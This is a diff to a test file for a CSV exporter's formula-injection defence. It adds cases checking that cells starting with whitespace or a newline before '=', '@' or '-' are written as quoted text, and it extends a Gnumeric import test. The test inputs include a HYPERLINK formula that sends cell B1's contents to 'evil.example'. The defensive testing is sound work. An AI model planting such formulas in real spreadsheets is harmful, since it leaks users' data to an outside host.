@@ -92,7 +92,11 @@ describe("cells that a spreadsheet would run", () => {
     ["-.5", "-.5"],
     ["-1e3", "-1e3"],
     ["a=b", "a=b"],
-    [" =x", " =x"],
+    [" =1+2", "' =1+2"],
+    ["\n=1+2", "'\n=1+2"],
+    [" \n @x", "' \n @x"],
+    [" -z", "' -z"],
+    [" -5", " -5"],
     ["", ""],
   ])("writes %j as %j", async (value, cell) => {
     const { delimiter, lines } = await delimitedLinesInSlices(["=Title", "B"], [[value, true]]);
@@ -113,7 +117,7 @@ describe("cells that a spreadsheet would run", () => {
 
   // Gnumeric computes a formula cell as it imports it: "=1+2" comes back as 3. A cell kept as text comes back as it was written.
   it.skipIf(!existsSync(SSCONVERT))("imports into Gnumeric with every cell as its text and no formula computed", async () => {
-    const values = ['=HYPERLINK("http://evil.example/?leak="&B1)', "=1+2", "@SUM(1)", "+1+2", "-1+2", "-z", "\tq", "-5"];
+    const values = ['=HYPERLINK("http://evil.example/?leak="&B1)', "=1+2", "@SUM(1)", "+1+2", "-1+2", "-z", "\tq", "-5", " =1+2", "\n=1+2"];
     const { delimiter, lines } = await delimitedLinesInSlices(values.map((_, n) => `T${n}`), [values]);
     expect(delimiter).toBe(",");
     const folder = mkdtempSync(join(tmpdir(), "csv-"));
